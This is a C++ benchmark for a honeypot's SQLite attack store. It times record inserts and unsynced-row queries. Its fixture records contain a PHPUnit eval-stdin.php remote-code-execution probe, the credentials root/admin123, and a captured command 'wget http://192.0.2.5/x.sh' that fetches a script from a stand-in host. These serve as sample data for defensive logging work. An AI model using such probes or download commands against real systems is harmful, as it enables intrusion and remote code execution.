// Attack store figures: SaveAttack one record at a time (target >= 10,000/s) against a bare
// prepared insert of the same rows on the same kind of file in the same run (the ratio is the
// cost of the store's own work: time text, JSON columns, locking), and GetUnsyncedAttacks(100)
// over 50,000 rows (target < 5 ms) with the query plan SQLite chose for the store's statement.
//   cmake --build <build> --target bench_store && <build>/bench/bench_store
#include "storage/store.h"

#include <benchmark/benchmark.h>
#include <fmt/format.h>

#include <cstdio>
#include <map>
#include <mutex>

#include "storage/sqlite.h"
#include "support/temp_dir.h"

namespace {

using namespace std::chrono_literals;
using mirelock::attack::Attack;
using mirelock::storage::SQLiteStore;

std::string hex(std::string_view s) {
  static const char* d = "0123456789abcdef";
  std::string out;
  for (unsigned char c : s) {
    out.push_back(d[c >> 4]);
    out.push_back(d[c & 15]);
  }
  return out;
}

// A record shaped like a real capture: an HTTP probe with a payload of a few hundred bytes,
// every third one a login attempt with credentials and commands.
Attack realistic(std::uint64_t n, mirelock::core::Time ts) {
  static const std::string payload =
      "GET /vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php HTTP/1.1\r\n"
      "Host: 203.0.113.10\r\nUser-Agent: Mozilla/5.0 (Windows NT 10.0; Win64; x64)\r\n"
      "Accept: */*\r\nConnection: close\r\n\r\n<?php echo md5('hello'); ?>";
  static const std::string payloadHex = hex(payload);
  Attack a;
  a.ID = fmt::format("{:08x}-{:04x}-4{:03x}-a{:03x}-{:012x}", n * 2654435761u & 0xffffffff,
                     n & 0xffff, n & 0xfff, (n >> 12) & 0xfff, n * 11400714819323198485ull >> 16);
  a.Timestamp = ts;
  a.SourceIP = fmt::format("198.51.100.{}", n % 254 + 1);
  a.SourcePort = static_cast<int>(40000 + n % 20000);
  a.TargetPort = n % 3 == 0 ? 22 : 80;
  a.Service = n % 3 == 0 ? "SSH" : "HTTP";
  a.AttackType = n % 3 == 0 ? "bruteforce" : "exploit";
  a.PayloadHex = payloadHex;
  a.PayloadASCII = payload;
  a.PayloadSize = static_cast<int>(payload.size());
  if (n % 3 == 0) {
    a.Credentials = mirelock::attack::Credentials{"root", "admin123"};
    a.Commands = {"uname -a", "cd /tmp", "wget http://192.0.2.5/x.sh"};
  } else {
    a.Exploits = {"PHPUnit RCE"};
  }
  a.BannerSent = "HTTP/1.1 200 OK\r\nServer: Apache/2.4.41 (Ubuntu)\r\n\r\n";
  a.Duration = 2.000123456;
  a.WasBanned = true;
  return a;
}

std::unique_ptr<SQLiteStore> open(const mirelock::testing::TempDir& dir) {
  auto s = SQLiteStore::NewSQLiteStore((dir / "data").string());
  if (!s) {
    std::fprintf(stderr, "open: %s\n", s.error().what());
    std::exit(1);
  }
  return std::move(*s);
}

// Rows per insert run: made before the clock starts, so that neither side pays for them.
constexpr int kInsertRows = 40000;

const std::vector<Attack>& insertRows() {
  static const std::vector<Attack> rows = [] {
    std::vector<Attack> out;
    out.reserve(kInsertRows);
    const auto t0 = mirelock::core::Now();
    for (int i = 0; i < kInsertRows; i++)
      out.push_back(realistic(i, t0 + std::chrono::microseconds(i)));
    return out;
  }();
  return rows;
}

// The best mean time per row over each insert benchmark's repetitions (the least disturbed on
// a shared machine), for the ratio printed at the end.
std::map<std::string, double> perRowNs;
void record(const benchmark::State& state, const std::string& name, std::chrono::nanoseconds t) {
  if (state.iterations() == 0) return;
  const double v = double(t.count()) / double(state.iterations());
  auto [it, inserted] = perRowNs.emplace(name, v);
  if (!inserted) it->second = std::min(it->second, v);
}

void BM_SaveAttack(benchmark::State& state) {
  const auto& rows = insertRows();
  mirelock::testing::TempDir dir;
  auto store = open(dir);
  std::size_t n = 0;
  const auto start = std::chrono::steady_clock::now();
  for (auto _ : state) {
    if (auto s = store->SaveAttack(rows[n++]); !s) {
      state.SkipWithError(s.error().what());
      break;
    }
  }
  record(state, "store", std::chrono::steady_clock::now() - start);
  state.SetItemsProcessed(static_cast<int64_t>(n));
}
BENCHMARK(BM_SaveAttack)
    ->Iterations(kInsertRows)
    ->Repetitions(3)
    ->Unit(benchmark::kMicrosecond)
    ->UseRealTime();

// The same rows through one prepared INSERT on a connection set up as the store sets up its
// own, with every column's text made in advance: SQLite's share of SaveAttack.
void BM_BarePreparedInsert(benchmark::State& state) {
  const auto& rows = insertRows();
  struct Texts {
    std::string Timestamp, Creds, Commands, Exploits;
  };
  std::vector<Texts> texts;
  texts.reserve(rows.size());
  for (const auto& a : rows) {
    texts.push_back({mirelock::storage::FormatTimestamp(a.Timestamp),
                     a.Credentials ? mirelock::attack::MarshalCredentials(*a.Credentials) : "",
                     a.Commands.empty() ? "" : mirelock::attack::MarshalStringList(a.Commands),
                     a.Exploits.empty() ? "" : mirelock::attack::MarshalStringList(a.Exploits)});
  }
  mirelock::testing::TempDir dir;
  open(dir).reset();  // the schema and the journal mode, as the store leaves them
  auto db = mirelock::storage::sqlite::Database::Open((dir / "data" / "attacks.db").string());
  if (!db || !db->Exec("PRAGMA synchronous=NORMAL; PRAGMA wal_autocheckpoint=10000")) {
    state.SkipWithError("cannot open the database");
    return;
  }
  auto insert = db->Prepare(
      "INSERT INTO attacks (id, timestamp, source_ip, source_port, target_port, service, "
      "attack_type, payload_hex, payload_ascii, payload_size, credentials, commands, exploits, "
      "banner_sent, duration, was_banned, synced) "
      "VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, 0) ON CONFLICT(id) DO NOTHING");
  if (!insert) {
    state.SkipWithError(insert.error().what());
    return;
  }
  auto& st = *insert;
  auto optional = [&](int i, const std::string& v) {
    (void)(v.empty() ? st.BindNull(i) : st.BindBlob(i, v));
  };
  std::size_t n = 0;
  const auto start = std::chrono::steady_clock::now();
  for (auto _ : state) {
    const Attack& a = rows[n];
    const Texts& t = texts[n++];
    st.Reset();
    (void)st.BindText(1, a.ID);
    (void)st.BindText(2, t.Timestamp);
    (void)st.BindText(3, a.SourceIP);
    (void)st.BindInt64(4, a.SourcePort);
    (void)st.BindInt64(5, a.TargetPort);
    (void)st.BindText(6, a.Service);
    (void)st.BindText(7, a.AttackType);
    (void)st.BindText(8, a.PayloadHex);
    (void)st.BindText(9, a.PayloadASCII);
    (void)st.BindInt64(10, a.PayloadSize);
    optional(11, t.Creds);
    optional(12, t.Commands);
    optional(13, t.Exploits);
    (void)st.BindText(14, a.BannerSent);
    (void)st.BindDouble(15, a.Duration);
    (void)st.BindInt64(16, a.WasBanned ? 1 : 0);
    if (auto s = st.Run(); !s) {
      state.SkipWithError(s.error().what());
      break;
    }
  }
  record(state, "bare", std::chrono::steady_clock::now() - start);
  state.SetItemsProcessed(static_cast<int64_t>(n));
}
BENCHMARK(BM_BarePreparedInsert)
    ->Iterations(kInsertRows)
    ->Repetitions(3)
    ->Unit(benchmark::kMicrosecond)
    ->UseRealTime();

// 50,000 rows of which `synced` are already acknowledged: the read must stay cheap both when
// the backlog is large and when it is small.
void BM_GetUnsynced100(benchmark::State& state) {
  const int total = 50000;
  const int synced = static_cast<int>(state.range(0));
  mirelock::testing::TempDir dir;
  auto store = open(dir);
  const auto t0 = mirelock::core::Now() - 1h;
  std::vector<std::string> ids;
  for (int i = 0; i < total; i++) {
    Attack a = realistic(i, t0 + std::chrono::milliseconds(i));
    if (i < synced) ids.push_back(a.ID);
    (void)store->SaveAttack(a);
  }
  (void)store->MarkSynced(ids);

  auto plan = store->UnsyncedQueryPlan();
  state.SetLabel("plan: " + (plan ? *plan : plan.error().text()));

  for (auto _ : state) {
    auto got = store->GetUnsyncedAttacks(100);
    if (!got || got->size() != 100) {
      state.SkipWithError("unexpected result");
      break;
    }
    benchmark::DoNotOptimize(got);
  }
}
BENCHMARK(BM_GetUnsynced100)
    ->Arg(0)
    ->Arg(25000)
    ->Arg(49900)
    ->Unit(benchmark::kMillisecond)
    ->UseRealTime();

}  // namespace

int main(int argc, char** argv) {
  benchmark::Initialize(&argc, argv);
  benchmark::RunSpecifiedBenchmarks();
  benchmark::Shutdown();
  if (perRowNs.contains("store") && perRowNs.contains("bare")) {
    std::printf("SaveAttack %.2f us/row, bare prepared insert %.2f us/row: ratio %.2f\n",
                perRowNs["store"] / 1000, perRowNs["bare"] / 1000,
                perRowNs["store"] / perRowNs["bare"]);
  }
  return 0;
}
